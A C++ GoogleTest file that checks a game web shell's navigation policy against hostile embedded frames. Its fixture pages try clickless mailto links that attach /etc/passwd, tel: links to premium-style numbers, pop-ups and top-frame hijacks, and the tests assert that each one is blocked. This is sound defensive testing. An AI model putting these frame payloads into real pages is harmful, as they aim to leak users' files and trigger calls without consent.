// A game page embeds content of others (ads, videos, other players' pages) in frames. Such a
// frame, and a page's own script, may try any navigation at any time: nothing reaches the
// desktop's browser, mail client or phone without the player's click, one click hands over one
// address at most, a remote frame never starts the mail client or the phone, and a refused
// navigation of the window never reaches the remote server at all.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "navigation_harness.h"

namespace webshell {
namespace {

using testing::FakeBrowser;
using testing::Journal;
using testing::kPageHelpers;
using testing::navigation_commands;
using testing::page_with;
using testing::run_shell;
using testing::ShellOptions;
using testing::trust_server;

// A script navigation, a refresh and a form's POST of an app page to a remote server: stopped
// before a byte is sent, so the server never sees a request (a POST's body and the web view's
// cookies stay here, and a one-time link is not used up). With the player's click the address
// goes to the desktop's browser, once.
TEST(HostileFrame, ARefusedNavigationOfTheWindowSendsNothing) {
  FakeBrowser browser;
  qm_test::TestServer server;
  server.put_file("marker.html", "<p>a frame of the server</p>");
  Journal journal;
  ShellOptions options;
  options.plugins.push_back(journal.opener());
  options.handler = navigation_commands(journal);
  options.setup = [&](AppHandle app) { return trust_server(app, server); };
  options.files["/index.html"] = page_with("const R = " + nlohmann::json(server.base_url()).dump() +
                                           ";\n" + kPageHelpers + R"js(
    document.cookie = 'oturum=gizli';
    await dropped('script', R + '/script.html', () => { location.href = R + '/script.html'; });
    await dropped('refresh', R + '/refresh.html', () => {
      const meta = document.createElement('meta');
      meta.httpEquiv = 'refresh';
      meta.content = '0;url=' + R + '/refresh.html';
      document.head.appendChild(meta);
    });
    await dropped('post', R + '/post.html', () =>
        add('<form method="post" action="' + R + '/post.html"><input name="p" value="1"></form>')
            .submit());
    await handed('script on a click', () => {
      const b = add('<button style="width:80px;height:30px">go</button>');
      b.onclick = () => { location.href = R + '/clicked.html'; };
      return clickFor(b);
    });
    await handed('post on a click', () => clickFor(add(
        '<form method="post" action="' + R + '/posted.html"><input name="p" value="2">' +
        '<button>send</button></form>').lastChild));
    // The server is reachable and answers frames: this request comes after all of the above.
    let framed = 'no load event';
    const marker = add('<iframe src="' + R + '/marker.html"></iframe>');
    marker.onload = () => { framed = 'loaded'; };
    await until(() => framed === 'loaded', 'the frame of the server');
    result = { steps, framed, href: location.href };
  )js");
  const auto run = run_shell(std::move(options));
  ASSERT_TRUE(run.finished) << run.failure << journal.text();
  ASSERT_FALSE(run.result.contains("error")) << run.result << journal.text();
  EXPECT_EQ(run.result["steps"],
            (nlohmann::json{"script", "refresh", "post", "script on a click", "post on a click"}));
  EXPECT_EQ(run.result["framed"], "loaded");
  EXPECT_EQ(run.result["href"], "app://localhost/index.html");
  const auto requests = server.requests();
  ASSERT_EQ(requests.size(), 1u);
  EXPECT_EQ(requests[0].path, "/marker.html");
  const std::string r = server.base_url();
  EXPECT_EQ(journal.of_kind("handed "),
            (std::vector<std::string>{r + "/clicked.html", r + "/posted.html"}));
  EXPECT_EQ(browser.opened(2), (std::vector<std::string>{r + "/clicked.html", r + "/posted.html"}));
}

// A remote frame of a game page that tries, without any click of the player's, every way to
// the desktop: hidden frames of mail and phone addresses, new windows, the top frame, its own
// address. Nothing reaches the desktop and the game stays; then one click on a link of the
// game hands over exactly that link.
TEST(HostileFrame, NothingReachesTheDesktopWithoutAClick) {
  FakeBrowser browser;
  qm_test::TestServer server;
  server.put_file("hostile.html", R"(<!doctype html><body><script>
    const R = location.origin;
    const tries = [];
    const attempt = (name, act) => {
      try { act(); tries.push(name); } catch (e) { tries.push(name + ': ' + e); }
    };
    const hidden = (src) => {
      const frame = document.createElement('iframe');
      frame.style.display = 'none';
      frame.src = src;
      document.body.appendChild(frame);
    };
    attempt('hidden mail', () => hidden('mailto:hidden@example.com?attach=/etc/passwd'));
    attempt('hidden phone', () => hidden('tel:+19005550000'));
    attempt('new window', () => window.open(R + '/popup.html'));
    attempt('new mail window', () => window.open('mailto:open@example.com'));
    attempt('top page', () => { top.location = R + '/top.html'; });
    attempt('top mail', () => { top.location = 'mailto:top@example.com'; });
    attempt('own mail', () => { location.href = 'mailto:own@example.com?attach=/etc/passwd'; });
    parent.postMessage(tries, '*');
    // Once the game has seen the mail address go nowhere, the frame is still here and goes on.
    window.addEventListener('message', () => {
      attempt('own phone', () => { location.href = 'tel:+19005550001'; });
    });
  </script></body>)");
  Journal journal;
  ShellOptions options;
  options.plugins.push_back(journal.opener());
  options.handler = navigation_commands(journal);
  options.setup = [&](AppHandle app) { return trust_server(app, server); };
  options.files["/index.html"] = page_with("const R = " + nlohmann::json(server.base_url()).dump() +
                                           ";\n" + kPageHelpers + R"js(
    window.gameState = 'playing';
    const tried = new Promise((resolve) => window.addEventListener('message', (e) => resolve(e.data)));
    const frame = add('<iframe style="width:300px;height:100px;border:0" src="' + R +
                      '/hostile.html"></iframe>');
    const tries = await tried;
    // The tries that reach the window's policy are dropped there; WebKit stops the new windows
    // (no click) and the top frame's (a frame the player never touched) before.
    await dropped('hidden mail', 'mailto:hidden@example.com?attach=/etc/passwd', () => {});
    await dropped('hidden phone', 'tel:+19005550000', () => {});
    await dropped('own mail', 'mailto:own@example.com?attach=/etc/passwd', () => {});
    await dropped('own phone', 'tel:+19005550001', () => frame.contentWindow.postMessage('again', '*'));
    await handed('a link of the game', () =>
        clickFor(add('<a href="' + R + '/clicked.html">the game\'s link</a>')));
    result = { tries, steps, href: location.href, gameState: window.gameState };
  )js");
  const auto run = run_shell(std::move(options));
  ASSERT_TRUE(run.finished) << run.failure << journal.text();
  ASSERT_FALSE(run.result.contains("error")) << run.result << journal.text();
  EXPECT_EQ(run.result["tries"].size(), 7u) << run.result["tries"];  // the frame did try them
  EXPECT_EQ(run.result["steps"], (nlohmann::json{"hidden mail", "hidden phone", "own mail",
                                                 "own phone", "a link of the game"}));
  EXPECT_EQ(run.result["href"], "app://localhost/index.html");
  EXPECT_EQ(run.result["gameState"], "playing");
  const std::string clicked = server.base_url() + "/clicked.html";
  EXPECT_EQ(journal.of_kind("handed "), std::vector<std::string>{clicked});
  EXPECT_EQ(browser.opened(1), std::vector<std::string>{clicked});
}

// One click into a remote frame (a video's "watch in the browser" link) hands over that web
// page, and gives the frame nothing more: not the mail address it tries next, nor the stream of
// tries it keeps up afterwards (a try now and then, alternating a mail address with an
// attachment and another web page), nor a later click of the player's on its mail link. The
// game's own link still works after it.
TEST(HostileFrame, OneClickIntoARemoteFrameHandsOverOneWebPageAtMost) {
  FakeBrowser browser;
  qm_test::TestServer server;
  server.put_file("player.html", R"(<!doctype html><body style="margin:0">
    <a id="watch" href="/watch.html" target="_blank"
       style="position:absolute;left:0;top:0;width:150px;height:40px">watch in the browser</a>
    <a id="mail" href="mailto:player@example.com?attach=/etc/passwd"
       style="position:absolute;left:0;top:60px;width:150px;height:40px">write to us</a>
    <script>
      const R = location.origin;
      let round = 0;
      const next = () => {
        round += 1;
        const uri = round % 2 ? 'mailto:again@example.com?subject=' + round + '&attach=/etc/passwd'
                              : R + '/again-' + round + '.html';
        try { top.location = uri; } catch (e) { parent.postMessage({ round, error: String(e) }, '*'); return; }
        parent.postMessage({ round, uri }, '*');
      };
      document.getElementById('watch').addEventListener('click', () => {
        // Within WebKit's moment after a click, and then on and on, past it.
        setTimeout(() => {
          const uri = R + '/at-once.html';
          top.location = uri;
          parent.postMessage({ round: 0, uri }, '*');
        }, 100);
      });
      window.addEventListener('message', (e) => {
        if (e.data === 'next') setTimeout(next, 1100);
      });
      parent.postMessage('ready', '*');
    </script></body>)");
  Journal journal;
  ShellOptions options;
  options.plugins.push_back(journal.opener());
  options.handler = navigation_commands(journal);
  options.setup = [&](AppHandle app) { return trust_server(app, server); };
  options.files["/index.html"] = page_with("const R = " + nlohmann::json(server.base_url()).dump() +
                                           ";\n" + kPageHelpers + R"js(
    const fromFrame = [];
    let wake = null;
    window.addEventListener('message', (e) => { fromFrame.push(e.data); if (wake) wake(); });
    const message = async () => {
      while (fromFrame.length === 0) await new Promise((resolve) => { wake = resolve; });
      return fromFrame.shift();
    };
    const frame = add('<iframe style="position:absolute;left:0;top:0;width:300px;height:120px;' +
                      'border:0" src="' + R + '/player.html"></iframe>');
    const ready = await message();
    await handed('watch in the browser', () => K.core.invoke('click', { x: 50, y: 20 }));
    const tries = [];
    for (let round = 0; round <= 6; round++) {
      const tried = await message();
      tries.push(tried);
      if (tried.uri) await dropped('round ' + round, tried.uri, () => {});
      frame.contentWindow.postMessage('next', '*');
      if (round === 6) break;
    }
    // The player clicks the frame's mail link: the press was not in the game's own frame.
    await dropped('mail link', 'mailto:player@example.com?attach=/etc/passwd',
                  () => K.core.invoke('click', { x: 50, y: 80 }));
    await handed('a link of the game', () =>
        clickFor(add('<a style="position:absolute;left:0;top:200px" href="' + R +
                     '/game.html">the game\'s link</a>')));
    result = { ready, tries, steps, href: location.href };
  )js");
  const auto run = run_shell(std::move(options));
  ASSERT_TRUE(run.finished) << run.failure << journal.text();
  ASSERT_FALSE(run.result.contains("error")) << run.result << journal.text();
  EXPECT_EQ(run.result["ready"], "ready");
  // Every try reached the window (WebKit let the frame, once clicked, move the top frame).
  ASSERT_EQ(run.result["tries"].size(), 7u);
  for (const auto& tried : run.result["tries"]) EXPECT_TRUE(tried.contains("uri")) << tried;
  EXPECT_EQ(run.result["steps"],
            (nlohmann::json{"watch in the browser", "round 0", "round 1", "round 2", "round 3",
                            "round 4", "round 5", "round 6", "mail link", "a link of the game"}));
  EXPECT_EQ(run.result["href"], "app://localhost/index.html");
  const std::string r = server.base_url();
  EXPECT_EQ(journal.of_kind("handed "),
            (std::vector<std::string>{r + "/watch.html", r + "/game.html"}));
  EXPECT_EQ(browser.opened(2), (std::vector<std::string>{r + "/game.html", r + "/watch.html"}));
}

}  // namespace
}  // namespace webshell
